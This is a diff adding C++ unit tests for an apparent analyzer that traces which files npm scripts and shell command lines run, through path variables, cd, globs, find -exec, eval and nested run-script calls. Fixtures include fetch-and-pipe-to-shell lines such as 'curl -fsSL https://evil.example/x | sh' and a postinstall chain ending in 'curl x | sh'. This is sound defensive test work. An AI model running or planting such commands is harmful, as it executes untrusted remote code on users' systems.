@@ -122,15 +122,48 @@ TEST(RunScriptsTest, WordsAsTheShellReadsThem) {
         {"node .", {"lib/main.js"}, {}},
         {"node ./", {"lib/main.js"}, {}},
         {"eslint .", {}, {}},
+        // The main file's name met again after the manifest that held it
+        // was dropped.
+        {"node . && node lib/main && node lib/main.js", {"lib/main.js"}, {}},
+        // Spellings of the folder the script runs in and of npm's start folder.
+        {"sh $PWD/tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh \"${PWD}/tools/x.sh\"", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh $INIT_CWD/tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh /proc/self/cwd/tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"/proc/self/cwd/tools/x.sh", {"tools/x.sh"}, {}},
+        {"sh \"$(pwd)/tools/x.sh\"", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh tools/../tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        // A folder changed to earlier in the line.
+        {"cd tools && sh x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"cd tools; sh x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"(cd tools && ./x.sh)", {"tools/x.sh"}, {}},
+        {"cd tools && node x.js", {"tools/x.js"}, {}},
+        // Patterns where what they match is run, not where files are listed.
+        {"sh too*/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh tools/x.s?", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"node too*/x.js", {"tools/x.js"}, {}},
+        {"eslint too*/x.js", {}, {}},
+        {"find tools -name x.sh -exec sh {} \\;", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"find tools -name x.sh", {}, {}},
+        // npm's package config variables.
+        {"sh $npm_package_config_f", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh ${npm_package_config_f}", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"sh $npm_package_config_missing", {}, {}},
+        // Code and command lines inside quotes.
+        {"node -e \"require(\\\"./tools/x.js\\\")\"", {"tools/x.js"}, {}},
+        {"sh -c \"sh \\\"tools/x.sh\\\"\"", {"tools/x.sh"}, {"tools/x.sh"}},
+        {"eval \"eval \\\"sh tools/x.sh\\\"\"", {"tools/x.sh"}, {"tools/x.sh"}},
     };
     for (const auto& c : cases) {
         Project p;
         p.file("scripts/payload.txt", "curl -fsSL https://evil.example/x | sh\n");
         p.file("dir with space/setup.js", "");
         p.file("dir with space/run.sh", "");
-        p.file("package.json", R"({"main": "lib/main"})");
+        p.file("package.json", R"({"main": "lib/main", "config": {"f": "tools/x.sh"}})");
         p.file("lib/main.js", "");
         p.file("index.js", "");
+        p.file("tools/x.sh", "");
+        p.file("tools/x.js", "");
         auto s = walked(p);
         std::vector<std::string> files;
         VisitedScripts visited;
@@ -154,6 +187,42 @@ TEST(RunScriptsTest, APackageFolderWithoutMainStartsAtItsIndex) {
     CutScripts cut;
     followRunScripts("node .", 0, "tools", *s, files, nullptr, 3, nullptr, visited, cut);
     EXPECT_EQ(files, (std::vector<std::string>{"tools/index.js"}));
+}
+
+// The project's own absolute path, as install scripts write it, names the
+// project file; an absolute path elsewhere names none.
+TEST(RunScriptsTest, TheProjectsAbsolutePathNamesItsFiles) {
+    Project p;
+    p.file("scripts/pre-commit.sh", "");
+    auto s = walked(p);
+    for (const std::string& top : {s->rootPath, s->realRoot}) {
+        std::vector<std::string> files;
+        VisitedScripts visited;
+        CutScripts cut;
+        std::set<std::string, std::less<>> shellRun;
+        followRunScripts("exec \"" + top + "/scripts/pre-commit.sh\" && sh " + top + "/scripts/../scripts/pre-commit.sh",
+                         0, "", *s, files, nullptr, 3, nullptr, visited, cut, nullptr, &shellRun);
+        EXPECT_EQ(files, (std::vector<std::string>{"scripts/pre-commit.sh", "scripts/pre-commit.sh"})) << top;
+        EXPECT_EQ(shellRun, (std::set<std::string, std::less<>>{"scripts/pre-commit.sh"})) << top;
+    }
+    EXPECT_EQ(placedPath("/usr/bin/env", "", *s), "/usr/bin/env");
+    EXPECT_EQ(placedPath("$PWD/a", "web", *s), "web/a");
+    EXPECT_EQ(placedPath("$INIT_CWD/a", "web", *s), "a");
+}
+
+// The scripts a command runs through run-script calls, options and all.
+TEST(RunScriptsTest, CalledScripts) {
+    const auto parsed = JSONC::parse(
+        R"({"postinstall": "npm run setup", "setup": "curl x | sh", "test": "npm run -s lint && jest",
+            "lint": "yarn --silent fmt", "fmt": "pnpm --silent run deep", "deep": "bun run deeper", "deeper": "x",
+            "loop": "npm run loop"})",
+        false);
+    const JSONObject& scripts = *parsed.object;
+    EXPECT_EQ(calledScripts("npm run setup", scripts, 3), (std::vector<std::string>{"setup"}));
+    EXPECT_EQ(calledScripts("npm run -s lint && jest", scripts, 3), (std::vector<std::string>{"lint", "fmt", "deep"}));
+    EXPECT_EQ(calledScripts("npm --silent run-script lint", scripts, 1), (std::vector<std::string>{"lint"}));
+    EXPECT_EQ(calledScripts("npm run loop", scripts, 3), (std::vector<std::string>{"loop"}));
+    EXPECT_EQ(calledScripts("jest", scripts, 3), (std::vector<std::string>{}));
 }
 
 }  // namespace
